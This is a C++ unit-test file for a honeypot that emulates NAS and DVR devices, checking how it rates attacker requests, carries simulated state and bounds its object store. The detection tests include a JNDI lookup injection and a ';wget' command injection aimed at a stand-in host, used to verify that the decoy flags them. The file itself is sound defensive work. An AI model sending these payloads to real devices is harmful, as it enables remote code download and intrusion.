// The API framework: when the attacker's state travels, the rating of API requests, and the
// object store's bounds.
#include <gtest/gtest.h>

#include "device/api.h"
#include "device/testing/visits.h"
#include "sdk/json.h"

namespace decoys {
namespace {

using testing::Attacker;
using testing::HTTP;

const std::string kInfo = HTTP("GET", "/webapi/query.cgi?api=SYNO.API.Info&method=query");
const std::string kLogin = HTTP("GET", "/webapi/auth.cgi?api=SYNO.API.Auth&method=login&account=a&passwd=b");

TEST(APIFramework, StateTravelsOnlyWhenARequestChangesIt) {
  Attacker a("nas");
  EXPECT_TRUE(a.Request(kInfo).out.simulation.empty());
  const testing::Visit login = a.Request(kLogin);
  ASSERT_FALSE(login.out.simulation.empty());
  EXPECT_TRUE(a.Request(kInfo).out.simulation.empty()) << "a read keeps the state it was given";

  Attacker stateless("nas");
  stateless.profile.simulationVersion = 0;
  EXPECT_EQ(stateless.Request(kInfo).response.status, 200);
  const sdk::Output refused = stateless.Request(kLogin).out;
  ASSERT_EQ(refused.events.size(), 1u);
  EXPECT_EQ(refused.events[0].evidence, "This API requires simulation capability version 1");
  EXPECT_TRUE(refused.data.empty() && refused.close);

  Attacker damaged("nas");
  damaged.simulation = R"({"objects":{},"surprise":1})";
  EXPECT_EQ(damaged.Request(kInfo).event.evidence, "Invalid simulation state");
}

TEST(APIFramework, APIRequestsAreRatedByThePackDetectionsAndTheHandler) {
  Attacker a("nas");
  const testing::Visit info = a.Request(kInfo);
  EXPECT_EQ(info.event.detection, "service.probe");
  EXPECT_TRUE(info.event.evidence.starts_with("Service: nas\nResponse: HTTP 200 OK\nGET /webapi/query.cgi?api=SYNO.API.Info"))
      << info.event.evidence;

  const testing::Visit jndi = a.Request(HTTP("GET", "/webapi/query.cgi?api=SYNO.API.Info&method=query&q=${jndi:ldap://203.0.113.5/a}"));
  EXPECT_EQ(jndi.event.detection, "risk.exploit");
  EXPECT_EQ(jndi.event.summary, "Sent a JNDI lookup injection value");
  EXPECT_TRUE(jndi.event.evidence.ends_with("\nDetection rule: jndi")) << jndi.event.evidence;

  // The handler's own rating wins over an equally strong one of the pack.
  Attacker dvr("dvr");
  const testing::Visit both =
      dvr.Request(HTTP("PUT", "/ISAPI/System/reboot?x=;wget%20http://203.0.113.5/a", "Authorization: Basic eDp5\r\n"));
  EXPECT_EQ(both.event.detection + " " + both.event.summary, "risk.disruption Requested a camera restart or factory reset");

  Attacker custom("nas");
  custom.profile.files["http-routes.yaml"] =
      "version: 1\nroutes:\n  - id: any\n    device: Box\n    match: {}\n    response: {}\ndetections:\n"
      "  - id: info-probe\n    match: {paths: [/webapi/query.cgi]}\n    policy: risk.download\n    summary: Custom rule\n";
  const testing::Visit own = custom.Request(kInfo);
  EXPECT_EQ(own.event.detection + " " + own.event.summary, "risk.download Custom rule");
  custom.profile.files["http-routes.yaml"] = "routes: [";
  EXPECT_EQ(custom.Request(kInfo).event.evidence, "HTTP rule configuration is invalid");
}

TEST(ObjectStore, PutKeepsTheBoundsOfTheState) {
  ApiState s;
  EXPECT_FALSE(s.Put("k", "\"" + std::string(4095, 'v') + "\""));
  EXPECT_TRUE(s.Put("k", "\"" + std::string(4094, 'v') + "\""));
  EXPECT_FALSE(s.Put(std::string(257, 'k'), "1"));
  EXPECT_TRUE(s.Put(std::string(256, 'k'), "1"));
  // Three values of 4 KiB would take the state past 14,336 bytes: the third is undone.
  EXPECT_TRUE(s.Put("a", "\"" + std::string(4000, 'a') + "\""));
  EXPECT_TRUE(s.Put("b", "\"" + std::string(4000, 'b') + "\""));
  EXPECT_FALSE(s.Put("c", "\"" + std::string(4000, 'c') + "\""));
  EXPECT_EQ(s.Get("c"), nullptr);
  // A replacement that would overflow the state keeps the old value.
  const std::string old = *s.Get("a");
  size_t fill = 4000;
  while (fill > 0 && !s.Put("c", "\"" + std::string(fill, 'c') + "\"")) fill -= 8;
  ASSERT_GT(fill, 0u);
  EXPECT_FALSE(s.Put("a", "\"" + std::string(4016, 'A') + "\""));
  EXPECT_EQ(*s.Get("a"), old);
  EXPECT_LE(sdk::json::Encode(s).size(), kMaxSimulationBytes);

  ApiState many;
  for (int i = 0; i < 24; ++i) ASSERT_TRUE(many.Put("folder/" + std::to_string(i), "true"));
  EXPECT_FALSE(many.Put("folder/new", "true"));
  EXPECT_TRUE(many.Put("folder/7", "false")) << "replacing an object needs no room";
  EXPECT_EQ(many.Keys("folder/1"), (std::vector<std::string>{"folder/1", "folder/10", "folder/11", "folder/12", "folder/13",
                                                             "folder/14", "folder/15", "folder/16", "folder/17", "folder/18",
                                                             "folder/19"}));
}

}  // namespace
}  // namespace decoys
